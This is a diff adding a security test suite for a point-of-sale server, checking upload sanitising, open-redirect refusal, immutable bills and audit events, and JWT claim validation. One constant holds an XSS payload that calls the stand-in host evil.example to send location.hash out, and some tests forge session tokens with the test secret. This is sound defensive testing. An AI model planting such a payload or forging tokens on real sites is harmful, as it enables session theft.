@@ -1,0 +1,143 @@
+// Attacks on the running server, each as a careful attacker would try it, on both databases.
+import { createHash } from 'node:crypto';
+import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
+import sharp from 'sharp';
+import { SignJWT } from 'jose';
+import type { Db } from '../db/db.ts';
+import { addStaff, authHeaders, resetData, startTestServer, testAdapters, TEST_SECRET, type TestServer } from '../../testing/server.ts';
+
+const PNG = await sharp({ create: { width: 4, height: 4, channels: 3, background: '#123456' } }).png().toBuffer();
+const SCRIPT = '<html><script>fetch("https://evil.example/?" + location.hash)</script></html>';
+
+const OWNER = 'owner@korvel.test';
+const CLUB_MANAGER = 'club.manager@korvel.test';
+const PUB_MANAGER = 'pub.manager@korvel.test';
+const CASHIER = 'pub.cashier@korvel.test';
+
+describe.each(testAdapters())('security on $name', (adapter) => {
+  let db: Db;
+  let server: TestServer;
+  const as: Record<string, Record<string, string>> = {};
+
+  const post = (who: string, url: string, payload: object) => server.app.inject({ method: 'POST', url, payload, headers: as[who] });
+  const rowsOf = async (table: string, id: string) => (await db.query(`SELECT * FROM "${table}" WHERE id = $1`, [id])).rows;
+
+  beforeAll(async () => {
+    db = await adapter.open();
+    server = await startTestServer(db, { publicUrl: 'https://pos.example.com' });
+  });
+  afterAll(async () => {
+    await server.close();
+    await db.close();
+  });
+  beforeEach(async () => {
+    await resetData(db);
+    await addStaff(db, { email: OWNER, role: 'owner' });
+    await addStaff(db, { email: CLUB_MANAGER, role: 'manager', outlets: ['club'] });
+    await addStaff(db, { email: PUB_MANAGER, role: 'manager', outlets: ['pub'] });
+    await addStaff(db, { email: CASHIER, role: 'employee', outlets: ['pub'], jobs: ['cashier'] });
+    for (const [who, email] of Object.entries({ owner: OWNER, clubManager: CLUB_MANAGER, pubManager: PUB_MANAGER, cashier: CASHIER })) {
+      as[who] = await authHeaders(db, email);
+    }
+  });
+
+  describe('a product picture cannot carry a page that reads the owner\'s session', () => {
+    it('a manager\'s "picture" named menu.html never becomes a page of this origin', async () => {
+      const upload = (body: Buffer) =>
+        server.app.inject({ method: 'PUT', url: '/api/storage/product-images/menu.html', payload: body, headers: { ...as.pubManager, 'content-type': 'image/png' } });
+      // A PNG signature followed by a script is no picture at all.
+      expect((await upload(Buffer.concat([PNG.subarray(0, 8), Buffer.from(SCRIPT)]))).statusCode).toBe(400);
+      // A real picture with a script after it is kept as the picture alone, under a picture's name.
+      const res = await upload(Buffer.concat([PNG, Buffer.from(SCRIPT)]));
+      expect(res.statusCode).toBe(200);
+      expect(res.json().name).toBe('menu.png');
+      for (const name of ['menu.html', 'menu.png']) {
+        const got = await server.app.inject({ method: 'GET', url: `/storage/product-images/${name}` });
+        expect(got.headers['content-type'] ?? '').not.toMatch(/html|xml|javascript/);
+        expect(got.body).not.toContain('<script');
+      }
+    });
+
+    it.each([
+      '/storage/product-images/menu.png',
+      '/storage/product-images/menu.html',
+      '/pages/guide.html',
+      '/sw.js',
+      '/api/rows/bills',
+      'https://pos.example.com/storage/product-images/menu.png',
+    ])('the sign-in page refuses to return to %s', async (target) => {
+      const res = await server.app.inject({ method: 'GET', url: `/auth/sign-in?return=${encodeURIComponent(target)}` });
+      expect(res.statusCode).toBe(400);
+      expect(res.body).not.toContain('name="return"');
+    });
+
+    it('the sign-in page still returns to the app\'s own pages', async () => {
+      for (const target of ['https://pos.example.com/', 'https://pos.example.com/settings?connect=1']) {
+        const res = await server.app.inject({ method: 'GET', url: `/auth/sign-in?return=${encodeURIComponent(target)}` });
+        expect([target, res.statusCode]).toEqual([target, 200]);
+      }
+    });
+  });
+
+  describe('events are never rewritten', () => {
+    const bill = { id: 'bill-1', outlet: 'pub', counter_id: 'pub-bar', total_ngwee: 500000, business_date: '2026-12-20' };
+    const voidEvent = { id: 'audit-1', type: 'bill.void', payload: { bill: 'bill-1', reason: 'wrong item' } };
+
+    it.each(['owner', 'pubManager', 'cashier'])('an upsert by the %s changes no stored bill or audit event', async (who) => {
+      expect((await post('owner', '/api/rows/bills', { rows: [bill] })).statusCode).toBe(201);
+      expect((await post('owner', '/api/rows/audit_events', { rows: [voidEvent] })).statusCode).toBe(201);
+      const before = [await rowsOf('bills', 'bill-1'), await rowsOf('audit_events', 'audit-1')];
+      const rewrite = await post(who, '/api/rows/bills/upsert', { rows: [{ ...bill, total_ngwee: 100 }] });
+      expect(rewrite.statusCode).toBe(403);
+      expect(rewrite.json()).toMatchObject({ code: '42501', message: expect.stringMatching(/never changed/) });
+      const replace = await post(who, '/api/rows/audit_events/upsert', { rows: [{ ...voidEvent, type: 'bill.reprint' }] });
+      expect(replace.statusCode).toBe(403);
+      // An upsert of a new id is no way round either: events are inserted.
+      expect((await post(who, '/api/rows/bills/upsert', { rows: [{ ...bill, id: 'bill-2' }] })).statusCode).toBe(403);
+      expect([await rowsOf('bills', 'bill-1'), await rowsOf('audit_events', 'audit-1')]).toEqual(before);
+      expect(await rowsOf('bills', 'bill-2')).toEqual([]);
+    });
+
+    it('the database itself refuses to change or remove an event, but lets the mail worker note a tally\'s e-mail', async () => {
+      expect((await post('owner', '/api/rows/bills', { rows: [bill] })).statusCode).toBe(201);
+      await expect(db.query(`UPDATE bills SET total_ngwee = 100 WHERE id = 'bill-1'`)).rejects.toMatchObject({ code: '42501' });
+      await expect(db.query(`DELETE FROM bills WHERE id = 'bill-1'`)).rejects.toMatchObject({ code: '42501' });
+      const tally = { id: 'tally-1', outlet: 'pub', subject: 'Tally', report_html: '<p>K 10</p>' };
+      expect((await post('pubManager', '/api/rows/account_tallies', { rows: [tally] })).statusCode).toBe(201);
+      await db.query(`UPDATE account_tallies SET emailed_at = now(), email_error = NULL WHERE id = 'tally-1'`);
+      await expect(db.query(`UPDATE account_tallies SET subject = 'Changed' WHERE id = 'tally-1'`)).rejects.toMatchObject({ code: '42501' });
+      expect((await rowsOf('account_tallies', 'tally-1'))[0]).toMatchObject({ subject: 'Tally', emailed_at: expect.any(String) });
+      expect((await rowsOf('bills', 'bill-1'))[0]).toMatchObject({ total_ngwee: 500000 });
+    });
+  });
+
+  describe('session tokens', () => {
+    const key = new Uint8Array(createHash('sha256').update(TEST_SECRET).digest());
+    const sessionIdOf = (headers: Record<string, string>) => JSON.parse(Buffer.from(headers.authorization.split('.')[1], 'base64url').toString()).sid as string;
+
+    it.each([
+      ['no exp', (jwt: SignJWT) => jwt.setIssuedAt()],
+      ['no iat', (jwt: SignJWT) => jwt.setExpirationTime('10m')],
+    ])('a token signed with the server key but with %s is refused', async (_name, complete) => {
+      const token = await complete(
+        new SignJWT({ sid: sessionIdOf(as.owner) }).setProtectedHeader({ alg: 'HS256', typ: 'JWT' }).setSubject(OWNER).setIssuer('korvel').setAudience('korvel-api'),
+      ).sign(key);
+      const res = await server.app.inject({ method: 'GET', url: '/api/rows/items', headers: { authorization: `Bearer ${token}` } });
+      expect(res.statusCode).toBe(401);
+      expect(res.json().code).toBe('28000');
+    });
+
+    it('the same token with exp and iat works, so the refusal is about the missing claim', async () => {
+      const token = await new SignJWT({ sid: sessionIdOf(as.owner) })
+        .setProtectedHeader({ alg: 'HS256', typ: 'JWT' })
+        .setSubject(OWNER)
+        .setIssuer('korvel')
+        .setAudience('korvel-api')
+        .setIssuedAt()
+        .setExpirationTime('10m')
+        .sign(key);
+      const res = await server.app.inject({ method: 'GET', url: '/api/rows/items', headers: { authorization: `Bearer ${token}` } });
+      expect(res.statusCode).toBe(200);
+    });
+  });
+});
